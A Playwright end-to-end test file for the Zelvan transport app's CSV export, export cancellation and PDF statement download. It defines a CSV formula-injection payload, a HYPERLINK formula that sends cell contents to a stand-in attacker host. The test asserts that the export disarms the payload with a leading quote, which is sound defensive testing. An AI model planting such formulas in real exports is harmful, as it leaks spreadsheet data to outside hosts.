import { readFileSync } from 'node:fs';

import type { Page } from '@playwright/test';
import Papa from 'papaparse';

import { pdfTextLines } from '../test/support/pdfText';
import { ADMIN, expect, test } from './fixtures';
import { apiAs } from './helpers';

const HOSTILE_NOTE = '=HYPERLINK("http://attacker.test/?x="&A1,"Open")';

async function openRecordTab(page: Page, signIn: (mobile?: string) => Promise<void>) {
  await signIn(ADMIN);
  await page.getByRole('tab', { name: /Record/ }).click();
  await expect(page.getByRole('button', { name: /^Filter/ })).toBeVisible();
  // The header is drawn again when the first page is in; pressing before that could miss.
  await expect(page.getByRole('button', { name: 'Refresh list' })).toBeVisible();
}

test('Export writes every transaction of the filter into one CSV, hostile notes disarmed', async ({
  page,
  signIn,
  zelvan,
}) => {
  const admin = await apiAs(zelvan, ADMIN);
  const trip = (await admin.post('transports', {
    source_place: 'Csvpur',
    destination_place: 'Exportganj',
    transport_date: '31/12/2030',
    vehicle_number: 'MH12CS0001',
    client_id: 'E2E Client',
    material_weight: '10',
    rate_per_ton: '50',
    bill_number: 'CSV-1',
  })) as { data: { id: number } };
  await admin.post('transactions', {
    transport_id: String(trip.data.id),
    payment_mode: 'Cash',
    amount: '125.5',
    comment: HOSTILE_NOTE,
  });
  const { n: total } = zelvan.db
    .prepare('SELECT COUNT(*) AS n FROM transactions WHERE deleted_at IS NULL')
    .get() as { n: number };
  expect(total).toBeGreaterThan(15);

  await openRecordTab(page, signIn);
  // Page 2 waits until its progress line has been seen.
  let release = () => undefined as void;
  const held = new Promise<void>((resolve) => (release = resolve));
  await page.route(/transactions\/list$/, async (route) => {
    if (/name="page"\r\n\r\n2\r\n/.test(route.request().postData() ?? '')) await held;
    await route.continue();
  });
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: 'Export' }).click();
  const pages = Math.ceil(total / 15);
  await expect(page.getByText(`Exporting page 2 of ${pages}…`)).toBeVisible();
  release();
  const file = await download;

  const today = await page.evaluate(() => {
    const d = new Date();
    return `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')}`;
  });
  expect(file.suggestedFilename()).toBe(`Zelvan-records-start-${today}.csv`);
  const bytes = readFileSync(await file.path());
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const rows = Papa.parse<string[]>(bytes.toString('utf8').slice(1), { skipEmptyLines: true }).data;
  expect(rows[0]).toEqual([
    'Date',
    'Trip',
    'Route',
    'Vehicle',
    'Amount',
    'Mode',
    'Status',
    'Raised by',
    'Approved by',
    'Paid by',
    'Note',
  ]);
  expect(rows).toHaveLength(total + 1);
  const ours = rows.find((row) => row[3] === 'MH12CS0001');
  expect(ours?.slice(2, 8)).toEqual([
    'Csvpur to Exportganj',
    'MH12CS0001',
    '125.5',
    'Cash',
    'Pending',
    'Rajesh Kumar',
  ]);
  expect(ours?.[10]).toBe(`'${HOSTILE_NOTE}`);
  await expect(page.getByText('Exporting page', { exact: false })).toBeHidden();
  await expect(page.getByText(`${total} transactions exported`)).toBeVisible();

  // Only the export's own requests came after the list's first page: one per page, in order.
  const asked = zelvan.received
    .all()
    .filter((r) => r.path.endsWith('transactions/list'))
    .slice(1);
  expect(asked).toHaveLength(pages);
});

test('Cancel stops the export and no file arrives', async ({ page, signIn, zelvan }) => {
  await openRecordTab(page, signIn);
  zelvan.faults.add({ path: 'transactions/list', delayMs: 1500 });
  let downloads = 0;
  page.on('download', () => downloads++);
  await page.getByRole('button', { name: 'Export' }).click();
  await expect(page.getByText('Exporting page 1…')).toBeVisible();
  await page.getByRole('button', { name: 'Cancel' }).click();
  await expect(page.getByText('Exporting page 1…')).toBeHidden();
  await expect(page.getByText('Export cancelled')).toBeVisible();
  // The page already asked for comes back; nothing follows it.
  await page.waitForTimeout(2500);
  expect(downloads).toBe(0);
  const asked = zelvan.received.all().filter((r) => r.path.endsWith('transactions/list'));
  expect(asked).toHaveLength(2);
});

/** The text of the screen's own line that starts with `start` (nested texts included). */
const screenLine = (page: Page, start: RegExp) =>
  page.locator('div[dir="auto"]').filter({ hasText: start }).first().innerText();

test('Statement downloads the trip as a PDF whose text is the detail screen’s own', async ({
  page,
  signIn,
  zelvan,
}) => {
  const admin = await apiAs(zelvan, ADMIN);
  const trip = (await admin.post('transports', {
    source_place: 'Pdfpur',
    destination_place: 'Statementganj',
    transport_date: '30/12/2030',
    vehicle_number: 'MH12PD0001',
    client_id: 'E2E Client',
    material_weight: '20',
    rate_per_ton: '45',
    bill_number: 'PDF-1',
  })) as { data: { id: number } };
  const ids: number[] = [];
  for (const [amount, comment] of [
    ['300', 'Advance'],
    ['200', 'Diesel'],
  ]) {
    const raised = (await admin.post('transactions', {
      transport_id: String(trip.data.id),
      payment_mode: 'Cash',
      amount: amount!,
      comment: comment!,
    })) as { data: { id: number } };
    ids.push(raised.data.id);
  }

  await signIn(ADMIN);
  const card = page.getByTestId('transport-card').filter({ hasText: 'Pdfpur' }).first();
  await card.getByRole('button', { name: 'Transactions', exact: true }).click();
  await expect(page.getByText('Transaction History')).toBeVisible();
  // Opened, the cards show their running balance.
  for (const id of ids) await page.getByTestId(`transaction-card-${id}`).click();
  await expect(page.getByText(/^Sum : ₹/)).toHaveCount(2);

  const shown = {
    lines: [
      await screenLine(page, /^Pdfpur to /),
      await screenLine(page, /^Bill No\. : /),
      await screenLine(page, /^Vehicle No : /),
      await screenLine(page, /^D\. P\. Date : /),
      await screenLine(page, /^Total Weight : /),
    ],
    total: await screenLine(page, /^Total : ₹/),
    due: await screenLine(page, /^Due : ₹/),
    sums: await page.getByText(/^Sum : ₹/).allInnerTexts(),
    tripId: /Trip Id : (\S+)/.exec(await screenLine(page, /^Vehicle No : /))?.[1] ?? '',
  };
  expect(shown.sums).toEqual(['Sum : ₹900.00 - ₹300.00 = ₹600.00', 'Sum : ₹600.00 - ₹200.00 = ₹400.00']);

  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: 'Statement' }).click();
  const file = await download;
  expect(file.suggestedFilename()).toMatch(
    new RegExp(`^Zelvan-trip-${shown.tripId}-\\d{4}-\\d{2}-\\d{2}\\.pdf$`),
  );
  await expect(page.getByText('Statement ready')).toBeVisible();

  const lines = pdfTextLines(readFileSync(await file.path()));
  // The summary, line for line as the screen shows it.
  expect(lines.slice(1, 6)).toEqual(shown.lines);
  // Each card's running balance is its row's before, amount and after.
  const balances = lines
    .filter((line) => / \| Cash \| /.test(line))
    .map((line) => line.split(' | ').slice(-3).join(' '));
  const screenBalances = shown.sums.map((sum) => (sum.match(/[\d.]+/g) ?? []).join(' '));
  expect(balances).toEqual(screenBalances);
  // The totals are the screen's, without the rupee sign the PDF font lacks.
  expect(lines).toContain(shown.total.replace('₹', ''));
  expect(lines).toContain(shown.due.replace('₹', ''));
  expect(lines).toContain('Transactions : 500.00 Rs');
});
